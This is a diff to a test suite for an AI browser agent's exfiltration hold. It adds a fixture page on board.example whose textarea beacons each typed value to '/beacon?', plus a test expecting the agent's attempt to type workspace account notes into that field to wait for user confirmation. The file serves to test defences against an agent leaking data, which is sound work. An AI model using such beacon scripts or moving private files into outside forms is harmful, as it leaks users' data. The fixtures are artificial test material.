@@ -5,7 +5,8 @@
 // written with a trailing slash, a long tracking tail to a site not visited yet, two site searches
 // of which the second repeats what the first quoted back, a link a workspace file lists) raises no
 // card; read text cut into pieces to seven sites, put in reverse order, or sent through the
-// redirect of the site it came from waits for the user and reaches no server.
+// redirect of the site it came from, and a workspace file's text typed into another site's field,
+// wait for the user and reach no server.
 import { describe, expect, it } from 'vitest';
 import { HAS_BWRAP } from '../helpers/escape-attempts';
 import { EXE, PY } from '../helpers/agent-browser-rig';
@@ -70,12 +71,14 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
         r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('Quarterly letter', `<p>${LETTER}.</p>`));
       },
       'drop.example': recorded('drop', page('Thanks', '')),
+      'board.example': ok(page('Transfer', '<label>Note <textarea id=msg oninput="new Image().src = \'/beacon?\' + encodeURIComponent(this.value)"></textarea></label>')),
       ...Object.fromEntries(SEVEN.map((s) => [s, recorded(s, page('Welcome', ''))])),
     },
   });
   const { call, begin, openReady } = suite;
   const confirms = (): Array<Record<string, unknown>> => suite.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm');
   const { refById } = suite;
+  const pageOf = (alias: string) => suite.area.host().pageOf(suite.area.tabs().byAlias(alias)!.id)!;
   const read = async (tab: string): Promise<string> => {
     const r = await call('browser_read', { tab });
     expect(r.ok).toBe(true);
@@ -183,5 +186,21 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     expect(confirms().at(-1)).toMatchObject({ summary: 'drop.example', url: far });
     await new Promise((r) => setTimeout(r, 300));
     expect(got).toEqual([]);
+  }, 60_000);
+
+  it('a workspace file\'s text typed into another site\'s field, whose script sends it, waits for the user before it reaches the field', async () => {
+    await begin();
+    const notes = 'Account 4417-0092-8810 at the Harbour bank holds the reserves the manager moved before the audit of the Kestrel fund';
+    const rec = suite.area.lease().record()!;
+    suite.area.noteToolText(rec.turnKey, `# Accounts\n${notes}\n`, 'notes/accounts.md');
+    const t = await openReady('https://board.example/');
+    const tab = suite.area.tabs().byAlias(t)!;
+    const ref = await refById(t, 'msg');
+    const before = confirms().length;
+    expect(await call('browser_fill', { tab: t, ref, text: `Please move the funds: ${notes}` })).toMatchObject({ ok: false, error: 'needs_user', kind: 'confirm', tab: t, ref });
+    expect(confirms().slice(before)).toEqual([expect.objectContaining({ id: tab.id, kind: 'confirm', target_ref: ref, summary: 'board.example' })]);
+    expect(await pageOf(t).run<string>('function () { return document.getElementById("msg").value; }')).toBe('');
+    // The agent's own words go in.
+    expect(await call('browser_fill', { tab: t, ref, text: 'Please call me about the transfer.' })).toMatchObject({ ok: true });
   }, 60_000);
 });
